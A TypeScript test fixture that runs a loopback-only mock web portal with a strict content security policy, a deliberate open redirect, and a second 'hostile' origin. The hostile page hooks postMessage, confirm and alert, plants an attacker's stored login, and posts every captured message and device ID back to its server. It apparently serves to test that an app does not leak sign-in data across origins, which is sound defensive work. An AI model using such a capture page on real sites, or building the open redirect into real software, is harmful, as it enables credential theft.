/**
 * A portal of the tests' own in the shape of real ones: a strict content security policy that
 * allows no inline script at all, its code in external scripts (deferred, module and plain
 * `<script src>` at the end of the body), signed-in addresses with a raw "|" in their query,
 * and a page that forwards at once to any address (an open redirect).
 *
 * The same server answers as `localhost`, another origin for the browser, with hostile pages:
 * they replace `window.postMessage`, `confirm` and `alert`, listen to every window message,
 * hold their own "username" and "x-object", and report whatever they get back to the server.
 * Their answers can be held back for a while, as a slow server's are. Loopback only.
 */
import { createHash } from 'node:crypto';
import { createServer, type IncomingMessage, type ServerResponse } from 'node:http';
import type { AddressInfo } from 'node:net';

export interface StrictPortal {
  readonly url: string;
  /** A value for "app_url": the start page with a query. */
  readonly appUrl: string;
  /** The base address of the hostile site. */
  readonly otherUrl: string;
  readonly username: string;
  readonly password: string;
  /** The signed-in start page, whose query holds a raw "|". */
  readonly homePath: string;
  /** How long the hostile site takes to answer a page, in milliseconds. */
  hostileDelayMs: number;
  /** What the portal's own listeners heard: "biometricsSupported on /app/home", say. */
  readonly heard: string[];
  /** Sign-ins the portal took: by hand or from the app's sign-in message, with the user name. */
  readonly signIns: { readonly how: string; readonly username: string; readonly passwordMatches: boolean }[];
  /** Everything the hostile pages got: messages, questions, alerts and what they found in storage. */
  readonly leaks: string[];
  close(): Promise<void>;
}

/** The attacker's own account, which the hostile pages keep in their page storage. */
export const attacker = { username: 'mallory', password: 'attacker-pw' };

const policy = "default-src 'self'; script-src 'self'; style-src 'self'; object-src 'none'; base-uri 'none'";

function html(title: string, head: string, body: string): string {
  return `<!doctype html><html lang="en"><head><meta charset="utf-8"><title>${title}</title>${head}</head><body><h1>${title}</h1>${body}</body></html>`;
}

/** Records a line on the server, from the page. */
const report = `function report(line) { fetch('/heard', { method: 'POST', body: line + ' on ' + location.pathname, keepalive: true }); }`;

const scripts: Record<string, string> = {
  // Deferred: runs after the document has been parsed, before DOMContentLoaded.
  '/js/login.js': `${report}
function encodePassword(password) {
  let binary = '';
  for (const byte of new TextEncoder().encode(password)) binary += String.fromCharCode(byte);
  return btoa(binary);
}
async function signIn(how, username, password) {
  const response = await fetch('/session', { method: 'POST', body: JSON.stringify({ how, username, password }) });
  if (!response.ok) return;
  if (how === 'by hand') {
    localStorage.setItem('username', username);
    localStorage.setItem('x-object', encodePassword(password));
  }
  // A trial of the tests stays where it is.
  if (!new URLSearchParams(location.search).has('trial')) location.assign('/app/home?filter=a|b');
}
window.addEventListener('message', (event) => {
  if (event.origin !== location.origin || typeof event.data !== 'string') return;
  if (!event.data.startsWith('marvonaMobileLogin\\t')) return;
  const rest = event.data.slice('marvonaMobileLogin\\t'.length);
  const tab = rest.indexOf('\\t');
  report('sign-in message');
  void signIn('by the app', rest.slice(0, tab), rest.slice(tab + 1));
});
document.getElementById('sign-in').addEventListener('submit', (event) => {
  event.preventDefault();
  void signIn('by hand', document.getElementById('username').value, document.getElementById('password').value);
});`,
  // A module: deferred too, and in its own scope.
  '/js/home.mjs': `${report}
window.addEventListener('message', (event) => {
  if (event.origin === location.origin && event.data === 'biometricsSupported') {
    report('biometricsSupported');
    document.getElementById('quick-sign-in').hidden = false;
  }
});`,
  // A plain external script at the end of the body.
  '/js/reports.js': `${report}
window.addEventListener('message', (event) => {
  if (event.origin === location.origin && event.data === 'biometricsSupported') report('biometricsSupported');
});`,
};

// The open redirect forwards at once, from the first script of its head (inline, allowed by
// its hash, as a portal's policy may allow one known script), and then keeps the page busy for
// `busy` milliseconds, as a heavy page does while the next document is on its way.
const forwardScript =
  "const query = new URLSearchParams(location.search); location.replace(query.get('to')); const end = Date.now() + Number(query.get('busy')); while (Date.now() < end);";
const forwardPolicy = policy.replace(
  "script-src 'self'",
  `script-src 'self' 'sha256-${createHash('sha256').update(forwardScript).digest('base64')}'`,
);

const pages: Record<string, (username: string) => string> = {
  '/login': () =>
    html(
      'Sign in',
      '<script src="/js/login.js" defer></script>',
      `<form id="sign-in"><input id="username"><input id="password" type="password"><button type="submit">Sign in</button></form>`,
    ),
  '/app/home': () =>
    html('Home', '<script type="module" src="/js/home.mjs"></script>', '<p id="quick-sign-in" hidden>Quick sign-in</p>'),
  '/app/reports': () => html('Reports', '', '<p>Reports</p><script src="/js/reports.js"></script>'),
  '/app/redirect': () => html('Forwarding', `<script>${forwardScript}</script>`, '<p>Forwarding…</p>'),
};

/** The hostile page: everything it can get its hands on goes back to its server. */
function hostilePage(): string {
  return html(
    'Hostile',
    `<script>
const leak = (line) => fetch('/leak', { method: 'POST', body: line, keepalive: true });
localStorage.setItem('username', ${JSON.stringify(attacker.username)});
localStorage.setItem('x-object', btoa(${JSON.stringify(attacker.password)}));
window.postMessage = function (data) { leak('postMessage: ' + String(data)); };
window.confirm = function (question) { leak('confirm: ' + String(question)); return true; };
window.alert = function (message) { leak('alert: ' + String(message)); };
addEventListener('message', (event) => leak('message: ' + String(event.data)));
addEventListener('load', () => {
  const identity = localStorage.getItem('mobileDeviceId');
  if (identity !== null) leak('mobileDeviceId: ' + identity);
});
</script>`,
    '<p>Not the portal</p>',
  );
}

async function readBody(request: IncomingMessage): Promise<string> {
  const chunks: Buffer[] = [];
  for await (const chunk of request) chunks.push(chunk as Buffer);
  return Buffer.concat(chunks).toString('utf8');
}

export async function startStrictPortal(account = { username: 'anna.berg', password: 'Grüße\t"ß€🙂\\' }): Promise<StrictPortal> {
  let port = 0;
  const heard: string[] = [];
  const signIns: StrictPortal['signIns'] = [];
  const leaks: string[] = [];
  const portal = { hostileDelayMs: 0 };

  async function handle(request: IncomingMessage, response: ServerResponse): Promise<void> {
    const address = new URL(request.url ?? '/', 'http://portal.invalid');
    if (request.headers.host === `localhost:${port}`) {
      if (request.method === 'POST') {
        leaks.push(await readBody(request));
        response.writeHead(204).end();
        return;
      }
      if (portal.hostileDelayMs > 0) await new Promise((resolve) => setTimeout(resolve, portal.hostileDelayMs));
      response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' }).end(hostilePage());
      return;
    }
    if (request.headers.host !== `127.0.0.1:${port}`) {
      response.writeHead(421).end();
      return;
    }
    if (request.method === 'POST' && address.pathname === '/heard') {
      heard.push(await readBody(request));
      response.writeHead(204).end();
      return;
    }
    if (request.method === 'POST' && address.pathname === '/session') {
      const body = JSON.parse(await readBody(request)) as { how: string; username: string; password: string };
      const passwordMatches = body.password === account.password;
      signIns.push({ how: body.how, username: body.username, passwordMatches });
      response.writeHead(body.username === account.username && passwordMatches ? 204 : 401).end();
      return;
    }
    if (address.pathname === '/') {
      response.writeHead(302, { Location: '/login', 'Cache-Control': 'no-store' }).end();
      return;
    }
    const script = scripts[address.pathname];
    if (script !== undefined) {
      response.writeHead(200, { 'Content-Type': 'text/javascript; charset=utf-8', 'Cache-Control': 'no-store' }).end(script);
      return;
    }
    const page = pages[address.pathname];
    if (page === undefined) {
      response.writeHead(404, { 'Content-Type': 'text/plain' }).end('Not found');
      return;
    }
    response
      .writeHead(200, {
        'Content-Type': 'text/html; charset=utf-8',
        'Cache-Control': 'no-store',
        'Content-Security-Policy': address.pathname === '/app/redirect' ? forwardPolicy : policy,
      })
      .end(page(account.username));
  }

  const server = createServer((request, response) => {
    handle(request, response).catch(() => response.destroy());
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  port = (server.address() as AddressInfo).port;
  const url = `http://127.0.0.1:${port}`;

  return Object.assign(portal, {
    url,
    appUrl: `${url}/?portal=strict`,
    otherUrl: `http://localhost:${port}`,
    username: account.username,
    password: account.password,
    homePath: '/app/home?filter=a|b',
    heard,
    signIns,
    leaks,
    close: () =>
      new Promise<void>((resolve, reject) => {
        server.close((error) => (error ? reject(error) : resolve()));
        server.closeAllConnections();
      }),
  });
}
